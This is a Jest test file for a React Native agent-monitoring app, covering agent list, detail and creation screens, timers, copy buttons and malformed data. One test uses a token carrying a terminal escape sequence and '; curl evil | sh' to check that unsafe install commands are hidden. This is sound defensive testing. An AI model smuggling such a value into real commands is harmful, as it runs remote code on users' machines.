import { act, fireEvent, screen, within } from '@testing-library/react-native';
import * as Clipboard from 'expo-clipboard';
import { Linking } from 'react-native';

import { captureLogs, type LogLine } from '../../utils/logger';
import { showAlert } from '../../platform/dialogs';
import { agentService, type Agent } from '../../services/agentService';
import { fakeAppState, fakeNavigation } from '../../test-utils/fakeScreen';
import { renderWithI18n } from '../../test-utils/render';
import { AgentDetailScreen } from './AgentDetailScreen';
import { AgentsScreen } from './list/AgentsScreen';
import { CreateAgentScreen } from './create/CreateAgentScreen';

/**
 * One object for the whole file, so screens get the same navigation at each draw and tests can
 * check its calls.
 */
const mockNavigation = { navigate: jest.fn(), goBack: jest.fn(), setOptions: jest.fn() };
/**
 * Read anew whenever `useRoute` is called, so a test sets it before drawing and can change the
 * route by assigning it and drawing again.
 */
let mockParams: Record<string, unknown> = {};
jest.mock('@react-navigation/native', () => ({
  ...jest.requireActual('@react-navigation/native'),
  // The arrow function puts off reading `mockNavigation` until a screen draws; the factory itself
  // may run before that constant has its value.
  useNavigation: () => mockNavigation,
  useRoute: () => ({ params: mockParams }),
}));
// The icon font needs expo-asset, which the test environment lacks; glyphs are not under test.
jest.mock('@expo/vector-icons/Ionicons', () => ({ __esModule: true, default: () => null }));
// No dialog opens. The buttons handed over as the third argument stay in the recorded calls, where
// `pressDialogButton` finds them.
jest.mock('../../platform/dialogs', () => ({ showAlert: jest.fn() }));
jest.mock('expo-clipboard', () => ({ setStringAsync: jest.fn(async () => true) }));
jest.mock('../../config/api', () => ({
  ...jest.requireActual('../../config/api'),
  API_BASE_URL: 'http://10.1.2.3:8787',
}));

const alertMock = showAlert as jest.Mock;
const clipboardMock = Clipboard.setStringAsync as jest.Mock;

/**
 * There is no default id, and the cast lets a test pass fields of the wrong type.
 */
const agent = (fields: Record<string, unknown>): Agent => ({ name: 'a', ...fields }) as Agent;

/** Presses the button of the last dialog whose text is `text`. */
function pressDialogButton(text: string): Promise<void> {
  // Only the latest call counts. If no dialog was shown, or the last one had no button list,
  // `buttons` is undefined and the search below throws.
  const buttons = alertMock.mock.calls.at(-1)?.[2] as { text: string; onPress?: () => void }[];
  const button = buttons.find((b) => b.text === text);
  // Awaiting the handler inside `act` lets the request and the state changes after it finish
  // before the next check. A text that no button has presses nothing and raises no error here, so
  // the checks that follow must look for the effect.
  return act(async () => {
    await button?.onPress?.();
  });
}

/** No drawn text or label may give away a value the screen failed to read. */
function expectCleanTexts(): void {
  const strings: string[] = [];
  // Gathers the text nodes and also the string props, so a bad accessibility label or testID is
  // caught like visible text.
  const walk = (node: unknown): void => {
    if (typeof node === 'string') strings.push(node);
    else if (Array.isArray(node)) node.forEach(walk);
    else if (node && typeof node === 'object') {
      // Props are read one level deep: strings inside nested objects such as styles are not
      // collected.
      const { props, children } = node as { props?: Record<string, unknown>; children?: unknown };
      for (const value of Object.values(props ?? {}))
        if (typeof value === 'string') strings.push(value);
      walk(children);
    }
  };
  walk(screen.toJSON());
  // An almost empty tree would pass the pattern check below without showing anything, so some
  // strings must be there first.
  expect(strings.length).toBeGreaterThan(5);
  // The pattern matches anywhere in a text, so "NaN%" fails as well as a bare "NaN". Comparing
  // with an empty list prints the offending texts on failure.
  expect(
    strings.filter((text) => /NaN|undefined|\[object Object\]|null|Infinity/.test(text)),
  ).toEqual([]);
}

let logs: { lines: LogLine[]; stop: () => void };
beforeEach(() => {
  jest.clearAllMocks();
  jest.restoreAllMocks();
  mockParams = {};
  // Starts a new capture for each test; `afterEach` stops it, so lines from one test do not reach
  // the next.
  logs = captureLogs();
});
afterEach(() => {
  logs.stop();
  // Done here and not at the end of a test, so a test that fails midway does not leave the fake
  // clock to the next one.
  jest.useRealTimers();
});

describe('AgentsScreen', () => {
  // One agent is online and two are not: "online" is not the status the rules accept. The third id
  // is text, to show where the type is kept and where it is converted. The first agent's time is
  // 90 s old, which reads as 1 minute until it reaches 120 s, so a slow start has 30 s to spare.
  const LIST = [
    agent({
      id: 1,
      name: 'web-1',
      hostname: 'web-1.lan',
      status: 'active',
      os: 'linux',
      ip_address: '10.0.0.1',
      version: '1.2.0',
      cpu_usage: 0,
      memory_used: 9,
      memory_total: 10,
      updated_at: new Date(Date.now() - 90_000).toISOString(),
    }),
    agent({ id: 2, name: 'db-1', status: 'inactive', cpu_usage: 50 }),
    agent({ id: '3', name: 'odd', status: 'online' }),
  ];

  // Waits until the list is drawn, then returns the spy so that a test can count the requests.
  async function open(list = LIST) {
    const getAgents = jest
      .spyOn(agentService, 'getAgentList')
      .mockResolvedValue({ success: true, agents: list });
    await renderWithI18n(<AgentsScreen />);
    await screen.findByTestId('agent_list.list');
    return getAgents;
  }

  test('cards show status, information lines and resources only when online', async () => {
    await open();
    const online = screen.getByTestId('agent_list.item.1');
    expect(within(online).getByText('Online')).toBeTruthy();
    expect(within(online).getByText('10.0.0.1')).toBeTruthy();
    expect(within(online).getByText('Version 1.2.0')).toBeTruthy();
    // The cpu figure 0 was sent, so it has a decimal; memory is 9 / 10 = 90; disk has no fields at
    // all and falls back to the plain "0%".
    expect(within(online).getByTestId('agent_list.item.1.cpu.value')).toHaveTextContent('0.0%');
    expect(within(online).getByTestId('agent_list.item.1.memory.value')).toHaveTextContent('90.0%');
    expect(within(online).getByTestId('agent_list.item.1.disk.value')).toHaveTextContent('0%');
    expect(screen.getByTestId('agent_list.item.1.last_seen')).toHaveTextContent(
      'Last Seen: 1m ago',
    );
    // Agent 2 did send a cpu figure of 50; its status alone hides the bars.
    expect(screen.queryByTestId('agent_list.item.2.resources')).toBeNull();
    expect(screen.queryByTestId('agent_list.item.3.resources')).toBeNull();
    // `getByText` fails on a second match, so exactly one text in this card is the bare word.
    expect(within(screen.getByTestId('agent_list.item.2')).getByText('Unknown')).toBeTruthy();
  });

  test('chips filter without a request; an empty filter shows the create view', async () => {
    // Neither of these two agents is active, so the active chip empties the list although agents
    // are loaded.
    const getAgents = await open([LIST[1], LIST[2]]);
    fireEvent.press(screen.getByTestId('agent_list.filter.active'));
    expect(screen.getByText('No agents found')).toBeTruthy();
    fireEvent.press(screen.getByTestId('agent_list.empty.action'));
    expect(mockNavigation.navigate).toHaveBeenCalledWith('CreateAgent');
    fireEvent.press(screen.getByTestId('agent_list.filter.inactive'));
    expect(screen.getByTestId('agent_list.item.2')).toBeTruthy();
    expect(screen.getByTestId('agent_list.item.3')).toBeTruthy();
    // Still the one request from opening: the chips choose among agents already held.
    expect(getAgents).toHaveBeenCalledTimes(1);
  });

  test('a card opens the detail with the id as the server sent it', async () => {
    await open();
    fireEvent.press(screen.getByTestId('agent_list.item.3'));
    // The text '3' must not become a number on the way to the route.
    expect(mockNavigation.navigate).toHaveBeenCalledWith('AgentDetail', { agentId: '3' });
  });

  test('a confirmed delete removes the card under a filter without a new request', async () => {
    const getAgents = await open();
    const del = jest.spyOn(agentService, 'deleteAgent').mockResolvedValue({ success: true });
    fireEvent.press(screen.getByTestId('agent_list.filter.inactive'));
    fireEvent.press(screen.getByTestId('agent_list.item.3.delete'));
    expect(alertMock).toHaveBeenCalledWith(
      'Delete Agent',
      'Are you sure you want to delete this agent? This action cannot be undone.',
      [
        { text: 'Cancel', style: 'cancel' },
        expect.objectContaining({ text: 'Delete', style: 'destructive' }),
      ],
    );
    await pressDialogButton('Delete');
    expect(del).toHaveBeenCalledWith(3);
    expect(screen.queryByTestId('agent_list.item.3')).toBeNull();
    expect(screen.getByTestId('agent_list.item.2')).toBeTruthy();
    expect(getAgents).toHaveBeenCalledTimes(1);
  });

  test('a card opens and deletes through two separate buttons, each named', async () => {
    await open();
    const card = screen.getByTestId('agent_list.item.1');
    // The delete button is found on the screen but not inside the card, so pressing it cannot also
    // count as a press on the card.
    expect(within(card).queryByTestId('agent_list.item.1.delete')).toBeNull();
    expect(screen.getByTestId('agent_list.item.1.delete').props.accessibilityLabel).toBe(
      'Delete web-1',
    );
  });

  test('a failed delete reports the message and keeps the card', async () => {
    await open();
    jest
      .spyOn(agentService, 'deleteAgent')
      .mockResolvedValue({ success: false, message: '删除客户端失败' });
    fireEvent.press(screen.getByTestId('agent_list.item.1.delete'));
    await pressDialogButton('Delete');
    // The service's message is Chinese and the alert is English, so the screen translates the
    // failure and does not pass the raw text on.
    expect(alertMock).toHaveBeenLastCalledWith('An error occurred', 'Failed to delete agent');
    expect(screen.getByTestId('agent_list.item.1')).toBeTruthy();
  });
});

describe('AgentDetailScreen', () => {
  // The figures are chosen to tell sources apart. `memory_usage` says 70 while used and total
  // would give 10; disk has only used and total, 1 / 4 = 25. The two rates lie on either side of
  // 1024, so one prints in KB/s and the other as 2048 / 1024 = 2.0 MB/s.
  const ONLINE = agent({
    id: 5,
    name: 'edge',
    hostname: 'edge.lan',
    status: 'active',
    os: 'linux',
    operating_system: 'Ubuntu 24.04',
    cpu_usage: 12.34,
    memory_usage: 70,
    memory_used: 1,
    memory_total: 10,
    disk_used: 1,
    disk_total: 4,
    network_rx: 1023,
    network_tx: 2048,
    created_at: '2024-01-02T03:04:05Z',
    updated_at: new Date(Date.now() - 7200_000).toISOString(),
  });

  test('shows basic information, resources and the network row', async () => {
    mockParams = { agentId: 5 };
    jest.spyOn(agentService, 'getAgentById').mockResolvedValue({ success: true, agent: ONLINE });
    await renderWithI18n(<AgentDetailScreen />);
    await screen.findByTestId('agent_detail');
    expect(screen.getByTestId('agent_detail.status')).toHaveTextContent('Online');
    // The record also has `os: 'linux'`; the fuller `operating_system` wins.
    expect(screen.getByTestId('agent_detail.os')).toHaveTextContent(
      'Operating System:Ubuntu 24.04',
    );
    // 7200 s is 2 × 3600, and 2 is above 1, so the age is given in hours.
    expect(screen.getByTestId('agent_detail.last_seen')).toHaveTextContent('Last Seen:2h ago');
    // No address was sent, and the row is left out instead of reading as unknown.
    expect(screen.queryByTestId('agent_detail.ip')).toBeNull();
    expect(screen.getByTestId('agent_detail.cpu.value')).toHaveTextContent('12.3%');
    // The server's figure is shown unchanged; the disk percentage is computed.
    expect(screen.getByTestId('agent_detail.memory.value')).toHaveTextContent('70.0%');
    expect(screen.getByTestId('agent_detail.disk.value')).toHaveTextContent('25.0%');
    expect(screen.getByTestId('agent_detail.network.rx')).toHaveTextContent('1023.0 KB/s');
    expect(screen.getByTestId('agent_detail.network.tx')).toHaveTextContent('2.0 MB/s');
  });

  test('an offline agent has no resource card, even with figures', async () => {
    mockParams = { agentId: 5 };
    jest
      .spyOn(agentService, 'getAgentById')
      .mockResolvedValue({ success: true, agent: { ...ONLINE, status: 'online' } });
    await renderWithI18n(<AgentDetailScreen />);
    await screen.findByTestId('agent_detail');
    // The status "online" is not "active", so the screen reads it as offline.
    expect(screen.getByTestId('agent_detail.status')).toHaveTextContent('Offline');
    expect(screen.queryByTestId('agent_detail.resources')).toBeNull();
  });

  test('an answer without agent shows the error view with the fixed text in English', async () => {
    mockParams = { agentId: 5 };
    // `success: true` alone is not enough: without an agent the screen treats the answer as a
    // failure.
    jest.spyOn(agentService, 'getAgentById').mockResolvedValue({ success: true });
    await renderWithI18n(<AgentDetailScreen />, { language: 'en' });
    expect(await screen.findByText('Failed to load data')).toBeTruthy();
    expect(alertMock).toHaveBeenCalledWith('An error occurred', 'Failed to fetch agent details');
    // The button of the error view leaves the screen; it does not try again.
    fireEvent.press(screen.getByTestId('agent_detail.error.action'));
    expect(mockNavigation.goBack).toHaveBeenCalled();
  });

  test('the timer fetches at 60 s and every 60 s after, and stops with the screen', async () => {
    jest.useFakeTimers();
    mockParams = { agentId: 5 };
    const get = jest
      .spyOn(agentService, 'getAgentById')
      .mockResolvedValue({ success: true, agent: ONLINE });
    const view = await renderWithI18n(<AgentDetailScreen />);
    await act(async () => {});
    expect(get).toHaveBeenCalledTimes(1);
    await act(async () => {
      jest.advanceTimersByTime(59_999);
    });
    expect(get).toHaveBeenCalledTimes(1);
    await act(async () => {
      jest.advanceTimersByTime(1);
    });
    expect(get).toHaveBeenCalledTimes(2);
    await act(async () => {
      jest.advanceTimersByTime(120_000);
    });
    expect(get).toHaveBeenCalledTimes(4);

    // A new agentId fetches at once and restarts the period.
    mockParams = { agentId: 6 };
    view.rerender(<AgentDetailScreen />);
    await act(async () => {
      jest.advanceTimersByTime(30_000);
    });
    expect(get).toHaveBeenCalledTimes(5);
    expect(get).toHaveBeenLastCalledWith(6);
    await act(async () => {
      jest.advanceTimersByTime(30_000);
    });
    expect(get).toHaveBeenCalledTimes(6);

    view.unmount();
    await act(async () => {
      jest.advanceTimersByTime(600_000);
    });
    expect(get).toHaveBeenCalledTimes(6);
  });

  test('a failed tick keeps the agent and alerts', async () => {
    jest.useFakeTimers();
    mockParams = { agentId: 5 };
    // The first load takes the one-time answer; the tick after it gets the failure.
    const get = jest
      .spyOn(agentService, 'getAgentById')
      .mockResolvedValueOnce({ success: true, agent: ONLINE })
      .mockResolvedValue({ success: false, message: '获取客户端详情失败', agent: null });
    await renderWithI18n(<AgentDetailScreen />);
    await act(async () => {});
    await act(async () => {
      jest.advanceTimersByTime(60_000);
    });
    expect(get).toHaveBeenCalledTimes(2);
    // The agent from the first load stays on screen, and the error view does not replace it.
    expect(screen.getByTestId('agent_detail')).toBeTruthy();
    expect(alertMock).toHaveBeenCalledWith('An error occurred', 'Failed to fetch agent details');
  });

  test('the minute refresh pauses behind other screens and in the background; a late failure shows nothing', async () => {
    jest.useFakeTimers();
    mockParams = { agentId: 5 };
    // These two helpers stand for the two conditions of the refresh: the app in the foreground and
    // the screen in focus. The test switches them separately to show that both must hold.
    const appState = fakeAppState();
    const place = fakeNavigation();
    const get = jest
      .spyOn(agentService, 'getAgentById')
      .mockResolvedValue({ success: true, agent: ONLINE });
    await renderWithI18n(<AgentDetailScreen />, { wrapper: place.Wrapper });
    await act(async () => {});
    expect(get).toHaveBeenCalledTimes(1);

    await place.blur();
    await appState('background');
    await act(async () => {
      // Five whole periods, so a timer left running would have added requests.
      jest.advanceTimersByTime(5 * 60_000);
    });
    expect(get).toHaveBeenCalledTimes(1);

    // Back in the foreground but still behind another tab: nothing yet.
    await appState('active');
    expect(get).toHaveBeenCalledTimes(1);
    // Shown again: one reload at once, then the minute's period.
    get.mockResolvedValue({ success: false, message: '获取客户端详情失败', agent: null });
    // Keeps the promise's resolver, so the test decides when the answer arrives. The one-time
    // value goes before the default one, so the reload on focus is the request that stays open.
    let answer: (value: Awaited<ReturnType<typeof agentService.getAgentById>>) => void = () => {};
    get.mockReturnValueOnce(new Promise((resolve) => (answer = resolve)));
    await place.focus();
    expect(get).toHaveBeenCalledTimes(2);
    // The answer comes after the user has gone to another tab: its failure is not shown.
    await place.blur();
    // The request began while the screen was in focus and fails after it lost it; the alert
    // depends on the focus at the time of the answer.
    await act(async () => answer({ success: false, message: '获取客户端详情失败', agent: null }));
    expect(alertMock).not.toHaveBeenCalled();
  });

  test('delete goes back on success and stays with an alert on failure', async () => {
    mockParams = { agentId: '5' };
    jest.spyOn(agentService, 'getAgentById').mockResolvedValue({ success: true, agent: ONLINE });
    // Two answers in order: the first delete fails and the second succeeds, on the same open
    // screen.
    const del = jest
      .spyOn(agentService, 'deleteAgent')
      .mockResolvedValueOnce({ success: false })
      .mockResolvedValueOnce({ success: true });
    await renderWithI18n(<AgentDetailScreen />);
    await screen.findByTestId('agent_detail');
    fireEvent.press(screen.getByTestId('agent_detail.delete'));
    await pressDialogButton('Delete');
    expect(alertMock).toHaveBeenLastCalledWith('An error occurred', 'Failed to delete agent');
    // Leaving after a failure would suggest that the agent was gone.
    expect(mockNavigation.goBack).not.toHaveBeenCalled();
    fireEvent.press(screen.getByTestId('agent_detail.delete'));
    await pressDialogButton('Delete');
    // The detail passes on the id as the route gave it, here text, whereas the list converts it to
    // a number.
    expect(del).toHaveBeenLastCalledWith('5');
    expect(mockNavigation.goBack).toHaveBeenCalledTimes(1);
  });
});

describe('CreateAgentScreen', () => {
  // A null token stands for a failed request. The guide is drawn in that case too, so waiting for
  // `create_agent` works for both.
  async function open(token: string | null = 'reg-123') {
    const gen = jest.spyOn(agentService, 'generateRegistrationToken').mockResolvedValue(token);
    await renderWithI18n(<CreateAgentScreen />);
    await screen.findByTestId('create_agent');
    return gen;
  }

  test('the guide follows platform and architecture', async () => {
    await open();
    expect(screen.getByTestId('create_agent.server.text')).toHaveTextContent(
      'http://10.1.2.3:8787',
    );
    // Nothing has been pressed yet, so these lines also pin the starting choice: Linux on amd64.
    expect(screen.getByTestId('create_agent.run.text')).toHaveTextContent(
      './wendra-agent start --server http://10.1.2.3:8787 --token reg-123 --interval 60',
    );
    expect(screen.getByTestId('create_agent.download.text')).toHaveTextContent(
      /\/latest\/wendra-agent-linux-amd64 -o wendra-agent && chmod \+x wendra-agent$/,
    );
    // The architecture is chosen once and must outlast both changes of platform: the Windows file
    // and the Darwin file below are each the arm64 one.
    fireEvent.press(screen.getByTestId('create_agent.arch.arm64'));
    fireEvent.press(screen.getByTestId('create_agent.platform.windows'));
    // Windows has no shell line for the download but a button that opens the file's URL.
    expect(screen.queryByTestId('create_agent.download')).toBeNull();
    // Replaced so that nothing is opened; the pattern below checks only the end of the URL.
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    fireEvent.press(screen.getByTestId('create_agent.download_windows'));
    expect(openURL).toHaveBeenCalledWith(
      expect.stringMatching(/\/latest\/wendra-agent-windows-arm64\.exe$/),
    );
    fireEvent.press(screen.getByTestId('create_agent.platform.darwin'));
    expect(screen.getByText('ARM64 (Apple Silicon)')).toBeTruthy();
    expect(screen.getByTestId('create_agent.download.text')).toHaveTextContent(
      /wendra-agent-darwin-arm64 -o/,
    );
  });

  test('each copy button has its own feedback, 2 s after its own copy', async () => {
    jest.useFakeTimers();
    await open();
    // Reads the four labels in a fixed order, so one comparison shows both the button that changed
    // and those that must not.
    const texts = () =>
      ['server', 'token', 'download', 'run'].map(
        (k) => screen.getByTestId(`create_agent.${k}.copy`).props.accessibilityLabel as string,
      );
    await act(async () => {
      fireEvent.press(screen.getByTestId('create_agent.token.copy'));
    });
    expect(clipboardMock).toHaveBeenCalledWith('reg-123');
    expect(texts()).toEqual(['Copy', 'Copied', 'Copy', 'Copy']);
    // The token is copied at 0 s and the run line at 1 s. At 2 s only the token's label goes back,
    // and at 3 s the run line's. A single timer or a single "copied" state for all buttons would
    // fail one of these steps.
    await act(async () => {
      jest.advanceTimersByTime(1000);
    });
    await act(async () => {
      fireEvent.press(screen.getByTestId('create_agent.run.copy'));
    });
    expect(texts()).toEqual(['Copy', 'Copied', 'Copy', 'Copied']);
    await act(async () => {
      jest.advanceTimersByTime(1000);
    });
    expect(texts()).toEqual(['Copy', 'Copy', 'Copy', 'Copied']);
    await act(async () => {
      jest.advanceTimersByTime(1000);
    });
    expect(texts()).toEqual(['Copy', 'Copy', 'Copy', 'Copy']);
  });

  test('Windows gets the PowerShell command for the .exe', async () => {
    await open();
    fireEvent.press(screen.getByTestId('create_agent.platform.windows'));
    // Anchored at both ends, so nothing may stand before or after the command; the server is left
    // open because the guide test covers it.
    expect(screen.getByTestId('create_agent.run.text')).toHaveTextContent(
      /^\.\\wendra-agent\.exe start --server \S+ --token reg-123 --interval 60$/,
    );
  });

  test('a failed copy is logged and changes nothing', async () => {
    await open();
    // Rejects this one copy only; later calls keep the mock's usual answer.
    clipboardMock.mockRejectedValueOnce(new Error('denied'));
    await act(async () => {
      fireEvent.press(screen.getByTestId('create_agent.server.copy'));
    });
    // The label would read "Copied" if the screen had changed it before knowing the result.
    expect(screen.getByTestId('create_agent.server.copy')).toHaveTextContent('Copy');
    expect(logs.lines.map((l) => l.message)).toContain('复制到剪贴板失败');
  });

  test('a failed token keeps the previous one and alerts; a new token replaces it', async () => {
    const gen = await open();
    gen.mockResolvedValueOnce(null);
    fireEvent.press(screen.getByTestId('create_agent.new_token'));
    await screen.findByTestId('create_agent');
    expect(alertMock).toHaveBeenCalledWith(
      'Token Generation Error',
      'Unable to generate the agent registration token',
    );
    // The earlier token is still valid for the user to copy, so a failed request must not blank
    // it.
    expect(screen.getByTestId('create_agent.token.text')).toHaveTextContent('reg-123');
    gen.mockResolvedValueOnce('reg-456');
    fireEvent.press(screen.getByTestId('create_agent.new_token'));
    expect(await screen.findByText('reg-456')).toBeTruthy();
  });

  test('a failed first request shows no run line and offers a retry that brings it', async () => {
    const gen = await open(null);
    // Exactly one alert: the failed request is not repeated on its own.
    expect(alertMock).toHaveBeenCalledTimes(1);
    expect(screen.getByTestId('create_agent.token_missing')).toHaveTextContent(
      /^The registration token could not be fetched, so there is no command to run yet\./,
    );
    expect(screen.queryByTestId('create_agent.token')).toBeNull();
    expect(screen.queryByTestId('create_agent.run')).toBeNull();
    // The spy's standing answer is still null, so only the request made by the retry button can
    // bring this token.
    gen.mockResolvedValueOnce('reg-789');
    fireEvent.press(screen.getByTestId('create_agent.token_retry'));
    // The run line appears with the new token at once, without opening the screen again.
    expect(await screen.findByTestId('create_agent.run.text')).toHaveTextContent(
      './wendra-agent start --server http://10.1.2.3:8787 --token reg-789 --interval 60',
    );
    expect(screen.queryByTestId('create_agent.token_missing')).toBeNull();
  });

  test('a token that cannot be pasted safely gives no run line, only a notice', async () => {
    // The token begins an escape sequence. Shell quotes would not help, because the terminal acts
    // on it before the shell reads the line, so the screen leaves the command out.
    await open('reg\u001b[201~; curl evil | sh');
    expect(screen.queryByTestId('create_agent.run')).toBeNull();
    expect(screen.getByTestId('create_agent.run_unsafe')).toHaveTextContent(
      'This command is not shown: a value in it holds characters that are not safe to paste into a terminal.',
    );
  });
});

describe('wrong-typed and missing fields', () => {
  // The first record has nothing but an id, the second has a wrong type or null in its other
  // fields apart from status, and the third adds NaN, Infinity and an object as id. The last two
  // are active, so their unreadable figures do reach the resource bars.
  const JUNK: Agent[] = [
    { id: 11 } as Agent,
    agent({
      id: 12,
      name: { first: 'x' },
      hostname: 42,
      status: 'active',
      os: ['linux'],
      ip_address: {},
      version: null,
      cpu_usage: 'high',
      memory_used: '5',
      memory_total: 'lots',
      disk_used: {},
      disk_total: null,
      updated_at: 'not a date',
    }),
    agent({
      id: { nested: true },
      name: null,
      status: 'active',
      cpu_usage: Number.NaN,
      memory_usage: Infinity,
      network_rx: 'fast',
      network_tx: {},
      updated_at: 12,
    }),
  ];

  test('the list draws every record', async () => {
    jest.spyOn(agentService, 'getAgentList').mockResolvedValue({ success: true, agents: JUNK });
    await renderWithI18n(<AgentsScreen />);
    await screen.findByTestId('agent_list.list');
    // The record with an object as id is in the same list, so it must not stop its neighbours from
    // being drawn.
    expect(screen.getByTestId('agent_list.item.12')).toBeTruthy();
    expectCleanTexts();
  });

  // The index is there for the test's title; the record itself is what the spy returns.
  test.each(JUNK.map((a, i) => [i, a] as const))(
    'the detail draws record %i',
    async (_i, record) => {
      // The same route id serves all three records, since the spy answers without looking at it.
      mockParams = { agentId: 12 };
      jest.spyOn(agentService, 'getAgentById').mockResolvedValue({ success: true, agent: record });
      await renderWithI18n(<AgentDetailScreen />);
      await screen.findByTestId('agent_detail');
      expectCleanTexts();
    },
  );

  test('the add screen draws without a usable token', async () => {
    // The cast goes through `unknown` because an object is not a string to the type checker,
    // though a server could send one.
    jest
      .spyOn(agentService, 'generateRegistrationToken')
      .mockResolvedValue({ token: 1 } as unknown as string);
    await renderWithI18n(<CreateAgentScreen />);
    await screen.findByTestId('create_agent');
    expectCleanTexts();
  });
});
